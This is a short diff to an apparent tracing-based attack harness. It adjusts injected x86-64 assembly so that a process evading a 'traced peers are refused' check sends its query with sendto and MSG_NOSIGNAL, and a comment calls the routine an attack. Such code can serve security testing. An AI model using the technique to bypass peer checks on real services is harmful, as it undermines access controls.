@@ -124,7 +124,8 @@ class Tracee:
 # What a process made to ask the door runs on its own, untraced (a traced process is refused):
 # r13 holds the page it lies in, which holds the door's address at 0x200, the line's length at
 # 0x2f8 and the line at 0x300. The answer goes to 0x1000, its length to 0xff8; then the process
-# stops itself.
+# stops itself. The line is sent with MSG_NOSIGNAL: a door that closes on a refused peer before it
+# has read anything must not kill the process with SIGPIPE, which would end the attack unanswered.
 ASKER = """
 .intel_syntax noprefix
 .text
@@ -145,7 +146,10 @@ ASKER = """
     mov rdi, r12
     lea rsi, [r13 + 0x300]
     mov rdx, [r13 + 0x2f8]
-    mov eax, 1
+    mov r10d, 0x4000
+    xor r8, r8
+    xor r9, r9
+    mov eax, 44
     syscall
 again:
     mov rdi, r12
